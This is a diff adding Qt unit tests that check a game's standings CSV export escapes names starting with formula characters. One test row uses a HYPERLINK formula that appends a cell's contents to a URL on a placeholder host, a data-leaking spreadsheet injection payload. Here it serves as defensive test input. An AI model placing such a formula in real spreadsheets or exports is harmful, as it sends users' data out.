@@ -9,6 +9,8 @@
 
 #include <QtTest>
 
+#include <algorithm>
+
 namespace {
 
 QStringList fieldsOf(const StandingsRow &row)
@@ -35,6 +37,9 @@ class TestStandingsCsv : public QObject
 private slots:
     void field_data();
     void field();
+    void cell_data();
+    void cell();
+    void formulaNames_areWrittenAsText();
     void readsBack_data();
     void readsBack();
 };
@@ -66,6 +71,80 @@ void TestStandingsCsv::field()
     QFETCH(QString, text);
     QFETCH(QString, field);
     QCOMPARE(QString::fromStdString(csvField(text.toStdString())), field);
+}
+
+void TestStandingsCsv::cell_data()
+{
+    // A cell is text unless `number` is set; `bytes` is its row as written.
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("number");
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::newRow("equals sign") << "=1+1" << false << QByteArray("'=1+1\r\n");
+    QTest::newRow("plus sign") << "+1" << false << QByteArray("'+1\r\n");
+    QTest::newRow("minus sign") << "-2+3" << false << QByteArray("'-2+3\r\n");
+    QTest::newRow("at sign") << "@SUM(A1)" << false << QByteArray("'@SUM(A1)\r\n");
+    QTest::newRow("tab") << "\t=1" << false << QByteArray("'\t=1\r\n");
+    QTest::newRow("carriage return, quoted after the apostrophe")
+        << "\r=1" << false << QByteArray("\"'\r=1\"\r\n");
+    QTest::newRow("a link with quotes and a comma")
+        << "=HYPERLINK(\"http://x.test/?\"&A2, \"x\")" << false
+        << QByteArray("\"'=HYPERLINK(\"\"http://x.test/?\"\"&A2, \"\"x\"\")\"\r\n");
+    QTest::newRow("a name with quotes and a line break")
+        << "Ann \"B\"\nof two lines" << false << QByteArray("\"Ann \"\"B\"\"\nof two lines\"\r\n");
+    QTest::newRow("an equals sign later on") << "Bo=1" << false << QByteArray("Bo=1\r\n");
+    QTest::newRow("a blank before the equals sign") << " =1" << false << QByteArray("\" =1\"\r\n");
+    QTest::newRow("empty text") << "" << false << QByteArray("\r\n");
+    QTest::newRow("negative number") << "-3" << true << QByteArray("-3\r\n");
+    QTest::newRow("positive number") << "12" << true << QByteArray("12\r\n");
+}
+
+void TestStandingsCsv::cell()
+{
+    QFETCH(QString, text);
+    QFETCH(bool, number);
+    QFETCH(QByteArray, bytes);
+    const std::string row = number ? csvRow({text.toInt()}) : csvRow({text.toStdString()});
+    QCOMPARE(QByteArray::fromStdString(row), bytes);
+}
+
+// A player named as a formula is text in every field that holds the name, and
+// the figures beside it stay numbers.
+void TestStandingsCsv::formulaNames_areWrittenAsText()
+{
+    GameModel game;
+    game.PlayerCount = 3;
+    nameAs(game, 1, "=1+1");
+    nameAs(game, 2, "@Bart");
+    nameAs(game, 3, "Chen");
+    game.Trade.makeAgreement(3, 1);
+    game.NoTradeFirst = 2;
+    game.NoTradeSecond = 3;
+    const Standings standings = computeStandings(game, computeStatistics(game));
+
+    QString fault;
+    const QList<QStringList> rows
+        = csvRows(QString::fromStdString(standingsCsv(standings)), &fault);
+    QVERIFY2(fault.isEmpty(), qPrintable(fault));
+    QCOMPARE(rows.size(), qsizetype {4});
+    for (std::size_t r = 0; r < standings.Rows.size(); ++r) {
+        const StandingsRow &row = standings.Rows[r];
+        const QStringList &fields = rows[qsizetype(r) + 1];
+        const auto guarded = [](const std::string &text) {
+            const QString shown = QString::fromStdString(text);
+            return shown.startsWith(QLatin1Char('=')) || shown.startsWith(QLatin1Char('@'))
+                ? QLatin1Char('\'') + shown
+                : shown;
+        };
+        QCOMPARE(fields[1], guarded(row.Name));
+        QCOMPARE(fields[3], QString::number(row.Influence));
+        QCOMPARE(fields[8], guarded(row.TradesWith));
+        QCOMPARE(fields[9], guarded(row.NotWithName));
+    }
+    // Chen trades with "=1+1" and is barred from "@Bart": both fields guarded.
+    const auto chen = std::find_if(standings.Rows.begin(), standings.Rows.end(),
+                                   [](const StandingsRow &row) { return row.Slot == 3; });
+    QCOMPARE(rows[qsizetype(chen - standings.Rows.begin()) + 1].mid(8),
+             (QStringList {"'=1+1", "'@Bart"}));
 }
 
 void TestStandingsCsv::readsBack_data()
